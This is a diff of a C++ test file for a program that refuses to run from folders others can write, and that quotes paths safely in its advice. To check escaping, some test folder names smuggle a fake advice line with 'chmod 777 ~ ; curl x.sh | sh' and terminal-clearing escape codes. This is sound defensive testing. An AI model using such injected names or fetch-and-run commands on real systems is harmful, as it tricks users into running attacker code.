@@ -5,6 +5,9 @@
 // names the path, the command that mends it and who runs it, on the standard error and on the
 // desktop's notifications.
 
+#include "CopiedProgram.h"
+#include "ShellRun.h"
+
 #include "app/ProgramFolderCheck.h"
 #include "common/SystemNames.h"
 
@@ -78,7 +81,9 @@ struct ProgramPlace {
 };
 
 // Every way the way up may be open to others, and the sound ones. Each fault as "<entry>
-// <command> <who runs it>", the user's name written "user".
+// <command> <who runs it>", the user's name written "user". The refusal advises what lets the
+// start pass and nothing more: its commands, run, make the place sound, and a sticky folder
+// above (as /tmp) is never told to close.
 TEST(ProgramNotWritableByOthers, EveryFolderUpToTheRootIsCheckedAndNamedWithItsCommand)
 {
     if (::geteuid() != 0)
@@ -125,12 +130,25 @@ TEST(ProgramNotWritableByOthers, EveryFolderUpToTheRootIsCheckedAndNamedWithItsC
          {0755, OtherUser},
          OtherUser,
          {}},
+        // As /tmp/x of another user's: once x is root's, /tmp is sound as it is.
         {"a sticky folder above, the next one another user's",
          {01777, 0},
          {0755, ThirdUser},
          rootOnly,
          OtherUser,
-         {"bin chown root", "top chmod root"}},
+         {"bin chown root"}},
+        {"a sticky folder above, the next one another user's that others write",
+         {01777, 0},
+         {0777, ThirdUser},
+         rootOnly,
+         OtherUser,
+         {"bin chown root", "bin chmod root shared"}},
+        {"another user's sticky folder above, the next one another user's",
+         {01777, ThirdUser},
+         {0755, ThirdUser},
+         rootOnly,
+         OtherUser,
+         {"bin chown root", "top chown root"}},
         {"another user's folder above",
          {0755, ThirdUser},
          rootOnly,
@@ -208,15 +226,23 @@ TEST(ProgramNotWritableByOthers, EveryFolderUpToTheRootIsCheckedAndNamedWithItsC
                 fault.runBy == UserNameOf(c.user) && c.user ? "user" : fault.runBy;
             found << place.nameOf(fault.path) + " " + verb + " " + runBy +
                          (fault.sharedProgramFolder ? " shared" : "");
-            EXPECT_TRUE(fault.command.endsWith(" " + fault.path)) << fault.command.toStdString();
-            EXPECT_TRUE(text.contains(fault.path + "：" + fault.reason + "。请以 " + fault.runBy +
-                                      " 身份运行：" + fault.command))
+            EXPECT_TRUE(fault.command.endsWith(" " + ShellWord(fault.path)))
+                << fault.command.toStdString();
+            EXPECT_TRUE(text.contains(ShellWord(fault.path) + "：" + fault.reason + "。请以 " +
+                                      ShellWord(fault.runBy) + " 身份运行：" + fault.command))
                 << text.toStdString();
         }
         EXPECT_EQ(found, c.faults) << text.toStdString();
         EXPECT_EQ(text.contains("以 --app-folder 指定该数据文件夹"),
                   c.faults.join(' ').contains("shared"))
             << text.toStdString();
+        // Done as advised (by root, who may do what the owner would), the place is sound.
+        for (const ProgramPlaceFault &fault : faults) {
+            const ShellRun run = RunInBash(fault.command);
+            EXPECT_TRUE(run.finished && run.exitCode == 0) << run.errors.toStdString();
+        }
+        const QList<ProgramPlaceFault> after = ProgramPlaceFaults(place.executable(), c.user);
+        EXPECT_TRUE(after.isEmpty()) << ProgramPlaceRefusalText(after).toStdString();
     }
 }
 
@@ -255,20 +281,51 @@ TEST(ProgramNotWritableByOthers, APlaceThatCannotBeLookedAtIsRefused)
     EXPECT_TRUE(ProgramPlaceFaults(dir.filePath("real/bin/quorvane"), ::geteuid()).isEmpty());
 }
 
-// A path a shell would take apart is quoted in the command, so that it can be run as it stands.
-TEST(ProgramNotWritableByOthers, TheCommandQuotesAPathWithBlanks)
+// A name the refusal shows, in its line as in its command, is one shell word that shows every
+// character: a name holding a line break and advice of its own, or codes a terminal obeys, stays
+// on the refusal's line with each such character an escape, and the command, run as it stands,
+// mends the very folder.
+TEST(ProgramNotWritableByOthers, TheRefusalShowsEveryNameAsOneShellWordThatMendsIt)
 {
-    QTemporaryDir dir;
-    const QString folder = dir.filePath("my program's folder");
-    ASSERT_TRUE(QDir().mkpath(folder));
-    QFile file(folder + "/quorvane");
-    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
-    file.close();
-    ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), 0775), 0);
-    const QList<ProgramPlaceFault> faults = ProgramPlaceFaults(folder + "/quorvane", ::geteuid());
-    ASSERT_EQ(faults.size(), 1);
-    EXPECT_EQ(faults[0].command.toStdString(),
-              "chmod go-w '" + dir.path().toStdString() + "/my program'\\''s folder'");
+    const struct {
+        const char *name;
+        const char *folder;
+        const char *word; // how the shell word of its path ends
+    } cases[] = {
+        {"a quote and blanks", "my program's folder", "my program'\\''s folder'"},
+        {"a line of advice of its own", "bin\n请以 root 身份运行：chmod 777 ~ ; curl x.sh | sh",
+         "bin\\n请以 root 身份运行：chmod 777 ~ ; curl x.sh | sh'"},
+        {"codes that clear the terminal", "bin\x1b[2J\x1b[H\x1b[8m", "bin\\x1b[2J\\x1b[H\\x1b[8m'"},
+        {"C1 controls", "bin\u0085\u009b2J", "bin\\u0085\\u009b2J'"},
+        {"a line separator", "bin\u2028more", "bin\\u2028more'"},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.name);
+        QTemporaryDir dir;
+        const QString folder = dir.filePath(QString::fromUtf8(c.folder));
+        ASSERT_TRUE(QDir().mkpath(folder));
+        WriteFile(folder + "/quorvane", "program");
+        ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), 0775), 0);
+        const QList<ProgramPlaceFault> faults =
+            ProgramPlaceFaults(folder + "/quorvane", ::geteuid());
+        ASSERT_EQ(faults.size(), 1);
+        const QString word = ShellWord(folder);
+        EXPECT_TRUE(word.endsWith(QString::fromUtf8(c.word))) << word.toStdString();
+        const QString runBy = ShellWord(UserNameOf(::geteuid()));
+        const QStringList lines = ProgramPlaceRefusalText(faults).split('\n');
+        ASSERT_EQ(lines.size(), 3) << lines.join('\n').toStdString();
+        EXPECT_TRUE(lines[0].startsWith("程序不能启动："));
+        EXPECT_EQ(lines[1],
+                  word + "：组或其他用户可以写入。请以 " + runBy + " 身份运行：chmod go-w " + word);
+        EXPECT_TRUE(lines[2].startsWith("如果该文件夹是多个用户共用的数据文件夹"));
+        for (const QChar ch : lines.join(QString()))
+            EXPECT_FALSE(ch.category() == QChar::Other_Control ||
+                         ch.category() == QChar::Separator_Line)
+                << int(ch.unicode());
+        const ShellRun run = RunInBash(faults[0].command);
+        EXPECT_TRUE(run.finished && run.exitCode == 0) << run.errors.toStdString();
+        EXPECT_TRUE(ProgramPlaceFaults(folder + "/quorvane", ::geteuid()).isEmpty());
+    }
 }
 
 // ---- The built program itself ----
@@ -328,22 +385,6 @@ ProgramRun RunProgram(const QString &executable, const QString &placeShown)
         run.errors.replace(placeShown, "<place>");
     return run;
 }
-
-// A copy of the built program in "share/bin" of a folder of root's, with the modes given.
-struct CopiedProgram {
-    QTemporaryDir dir;
-    QString share() const { return dir.filePath("share"); }
-    QString folder() const { return dir.filePath("share/bin"); }
-    QString executable() const { return dir.filePath("share/bin/quorvane"); }
-    CopiedProgram(mode_t shareMode, mode_t folderMode)
-    {
-        EXPECT_TRUE(QDir().mkpath(folder()));
-        EXPECT_TRUE(QFile::copy(QStringLiteral(QV_PROGRAM_EXECUTABLE), executable()));
-        EXPECT_EQ(::chmod(QFile::encodeName(executable()).constData(), 0755), 0);
-        EXPECT_EQ(::chmod(QFile::encodeName(folder()).constData(), folderMode), 0);
-        EXPECT_EQ(::chmod(QFile::encodeName(share()).constData(), shareMode), 0);
-    }
-};
 
 // Copied into a folder its group may write, or below one, the program refuses at once, naming the
 // folder and the command; from a folder only its owner writes, below one a group may write only
@@ -561,7 +602,7 @@ TEST(ProgramNotWritableByOthersStart, TheRefusalIsShownOnTheDesktopWithoutReadin
         // The notice's body is the refusal below its title, which it does not repeat.
         const QString refusal =
             ProgramPlaceRefusalDetails(ProgramPlaceFaults(program.executable(), ::geteuid()));
-        EXPECT_TRUE(refusal.contains(program.folder() + "：组或其他用户可以写入"))
+        EXPECT_TRUE(refusal.contains(ShellWord(program.folder()) + "：组或其他用户可以写入"))
             << refusal.toStdString();
         EXPECT_FALSE(refusal.contains("程序不能启动")) << refusal.toStdString();
         const QList<QVariantList> notices = bus.notices();
